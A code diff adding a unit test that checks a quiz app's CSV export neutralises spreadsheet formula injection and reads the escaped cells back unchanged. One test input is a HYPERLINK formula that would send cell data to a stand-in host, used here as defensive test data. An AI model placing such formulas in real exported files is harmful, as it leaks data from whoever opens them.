@@ -167,3 +167,33 @@ test('a set written as CSV reads back the same, but for its pictures', () => {
   want[0].questions[0].answers[2] = 'κενό'; // cells are read trimmed
   assert.deepEqual(back, want);
 });
+
+test('a text a spreadsheet would take as a formula is written as text and read back as it was', () => {
+  // [text, its cell in the file]
+  const cases = [
+    ['=HYPERLINK("http://x.example/?"&B2)', '"\'=HYPERLINK(""http://x.example/?""&B2)"'],
+    ['+30 210', "'+30 210"],
+    ['-5', "'-5"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ["'=1", "''=1"], // a text that itself begins with the guard
+    ["''@x", "'''@x"],
+    ["'abc", "'abc"], // an apostrophe before no formula sign is the text's own
+    ['a=b', 'a=b'],
+    ['Ποιο;', '"Ποιο;"'],
+  ];
+  const row = (text) => ({ text, answers: [text, 'ok', '', ''], correct: 1, img: null, time: 0, points: 1 });
+  const set = { rounds: [{ name: '=round', questions: cases.map(([s]) => row(s)) }] };
+  const lines = writeQuestions(set).split('\r\n').slice(1, -1);
+  cases.forEach(([s, cell], i) => assert.equal(lines[i], "'=round;" + cell + ';' + cell + ';ok;;;Β;0;1', s));
+  const r = readQuestions(writeQuestions(set));
+  assert.deepEqual(r.errors, []);
+  // Cells are read trimmed, so a leading tab goes as any leading space does.
+  const want = cases.map(([s]) => row(s.trim()));
+  assert.deepEqual(roundsOf(r.questions), [{ name: '=round', questions: want }]);
+
+  // A hand-written sheet's apostrophes stay where no formula sign follows.
+  const hand = readQuestions("ερώτηση;Α;Β;σωστή\r\n'Ναι;'=1;''x;Α\r\n");
+  assert.deepEqual(hand.questions[0].q.text, "'Ναι");
+  assert.deepEqual(hand.questions[0].q.answers.slice(0, 2), ['=1', "''x"]);
+});
